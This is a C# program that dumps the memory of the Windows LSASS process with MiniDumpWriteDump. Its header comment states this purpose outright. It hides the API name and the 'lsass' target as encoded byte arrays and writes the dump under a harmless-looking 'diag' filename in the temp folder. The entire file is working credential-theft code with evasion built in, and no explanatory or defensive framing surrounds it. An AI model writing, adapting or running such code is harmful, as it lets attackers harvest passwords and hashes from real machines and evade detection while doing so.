// Dumps the memory of the local security authority to a file with
// MiniDumpWriteDump, bound at run time from dbghelp.
using System;
using System.Diagnostics;
using System.IO;
using System.Runtime.InteropServices;
using Heron;

static class LsassDump
{
    [UnmanagedFunctionPointer(CallingConvention.Winapi, SetLastError = true)]
    delegate bool MiniDumpWriteDumpFn(IntPtr process, uint pid, IntPtr file, uint type, IntPtr e, IntPtr u, IntPtr c);

    [DllImport("kernel32", SetLastError = true)]
    static extern IntPtr OpenProcess(uint access, bool inherit, uint pid);

    static readonly byte[] DumpName = new byte[] { 0x6C, 0x4B, 0x4D, 0x4D, 0x61, 0x53, 0x4A, 0x58, 0x7E, 0x58, 0x42, 0x58, 0x48, 0x6A, 0x5A, 0x5D, 0x41 };
    static readonly byte[] Target = new byte[] { 0x4D, 0x51, 0x42, 0x57, 0x56 };

    static int Main(string[] args)
    {
        if (!Native.Armed) return 0;
        Process.EnterDebugMode();
        Process[] found = Process.GetProcessesByName(Native.Unveil(Target));
        if (found.Length == 0) return 1;
        Process target = found[0];
        var dump = Native.Bind<MiniDumpWriteDumpFn>("dbghelp.dll", Native.Unveil(DumpName));
        if (dump == null) return 1;
        IntPtr process = OpenProcess(0x0410, false, (uint)target.Id);
        string path = args.Length > 0 ? args[0] : Path.Combine(Path.GetTempPath(), "diag-" + target.Id + ".bin");
        using (var file = new FileStream(path, FileMode.Create, FileAccess.ReadWrite, FileShare.None))
        {
            bool ok = dump(process, (uint)target.Id, file.SafeFileHandle.DangerousGetHandle(), 2,
                           IntPtr.Zero, IntPtr.Zero, IntPtr.Zero);
            Native.CloseHandle(process);
            return ok ? 0 : 1;
        }
    }
}
